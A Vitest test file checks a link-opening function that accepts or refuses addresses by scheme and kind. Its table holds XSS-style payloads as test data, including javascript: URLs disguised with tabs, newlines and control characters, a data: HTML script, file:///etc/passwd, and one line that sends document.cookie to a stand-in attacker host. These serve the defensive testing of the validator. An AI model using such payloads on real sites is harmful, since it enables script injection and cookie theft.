/*
 * Checks which addresses the app agrees to open and in what form. A table runs raw text and the
 * allowed kinds through `openableAddress` and compares the parsed result, or null for a refusal,
 * together with what was logged. Further cases cover values that are not text, the content of the
 * log line and the parser beneath. The console is replaced by a spy in the cases that look at the
 * log.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { AddressKind, openableAddress, parseAddress } from './address';

/**
 * The root of the test page's address. The row "order-pay/7" matches only while the page itself
 * lies directly under that root.
 */
const base = new URL('/', document.baseURI).href;
/**
 * Passing the full list shows that a refusal comes from the scheme itself and not from a kind left
 * out.
 */
const ALL: AddressKind[] = ['web', 'mail', 'phone', 'chat', 'app-store'];

describe('openableAddress', () => {
  // Restoring the console after each row makes the next spy start from zero calls; the exact call
  // counts below rely on it.
  afterEach(() => vi.restoreAllMocks());

  // [address, kinds allowed, what opens (null: refused)]
  it.each<[string, AddressKind[], string | null]>([
    ['https://pay.example/order/7?key=1', ['web'], 'https://pay.example/order/7?key=1'],
    ['HTTPS://Pay.Example/Order', ['web'], 'https://pay.example/Order'],
    ['http://shop.example', ['web'], 'http://shop.example/'],
    ['  https://pay.example/ ', ['web'], 'https://pay.example/'],
    ['/checkout/pay', ['web'], base + 'checkout/pay'],
    ['order-pay/7', ['web'], base + 'order-pay/7'],
    ['javascript:alert(1)', ALL, null],
    ['JavaScript:alert(1)', ALL, null],
    ['java\tscript:alert(1)', ALL, null],
    ['java\nscript:alert(1)', ALL, null],
    ['java\r\nscript:alert(document.cookie)', ALL, null],
    ['\u0001javascript:alert(1)', ALL, null],
    ['\u0000 javascript:alert(1)', ALL, null],
    ['\tjavascript:alert(1)', ALL, null],
    // a control character inside the scheme makes it no scheme: a harmless relative path of the app
    ['java\u0001script:alert(1)', ['web'], base + 'java%01script:alert(1)'],
    ['data:text/html,<script>alert(1)</script>', ALL, null],
    ['DATA:text/html;base64,PHNjcmlwdD4=', ALL, null],
    ['blob:https://pay.example/1', ALL, null],
    ['file:///etc/passwd', ALL, null],
    ['vbscript:msgbox(1)', ALL, null],
    ['mailto:help@zuvo.in', ['web'], null],
    ['mailto:help@zuvo.in', ['web', 'mail'], 'mailto:help@zuvo.in'],
    ['MAILTO:help@zuvo.in', ['mail'], 'mailto:help@zuvo.in'],
    ['tel:+919800000000', ['web'], null],
    ['tel:+919800000000', ['web', 'phone'], 'tel:+919800000000'],
    ['te\tl:+919800000000', ['phone'], 'tel:+919800000000'],
    ['sms:+919800000000', ['phone'], 'sms:+919800000000'],
    ['whatsapp://send?phone=91', ['chat'], 'whatsapp://send?phone=91'],
    ['market://details?id=in.zuvo', ['app-store'], 'market://details?id=in.zuvo'],
    ['https://pay.example/', ['mail'], null],
    ['', ALL, null],
    ['   ', ALL, null],
    ['http://[bad', ALL, null],
  ])('%j with %j opens %j', (url, allow, expected) => {
    const logged = vi.spyOn(console, 'error').mockImplementation(() => undefined);
    expect(openableAddress(url, allow, 'Test')).toBe(expected);
    // Blank text counts as no address and is refused silently; any other refusal must log exactly
    // once.
    if (expected === null && url.trim() !== '') {
      expect(logged).toHaveBeenCalledTimes(1);
      expect(logged.mock.calls[0][0]).toBe('Test: refused to open an address of scheme');
    } else {
      expect(logged).not.toHaveBeenCalled();
    }
  });

  // The array matters: turned into a string it would be a valid web address, so only the type test
  // keeps it out.
  it.each([undefined, null, 42, {}, ['https://pay.example/']])('refuses %j, which is no address text', (url) => {
    const logged = vi.spyOn(console, 'error').mockImplementation(() => undefined);
    expect(openableAddress(url, ALL)).toBeNull();
    expect(logged).not.toHaveBeenCalled();
  });

  it('logs the scheme, never the address', () => {
    const logged = vi.spyOn(console, 'error').mockImplementation(() => undefined);
    // Called without kinds or a name, so the defaults apply: web pages only, and "Address" as the
    // prefix of the log line.
    openableAddress('java\tscript:fetch("https://evil.example/?"+document.cookie)');
    // Compares the whole argument list, so an extra argument carrying the address would fail the
    // test too.
    expect(logged).toHaveBeenCalledWith('Address: refused to open an address of scheme', 'javascript');
  });
});

describe('parseAddress', () => {
  it('reads the scheme as the browser does', () => {
    // The parsed protocol keeps its colon; the log line cuts it off.
    expect(parseAddress('java\tscript:x')?.protocol).toBe('javascript:');
    expect(parseAddress('x', 'https://app.example/a/')?.href).toBe('https://app.example/a/x');
    // The URL parser would resolve empty text to the base itself, so null here depends on the
    // blank test that runs before it.
    expect(parseAddress('')).toBeNull();
  });
});
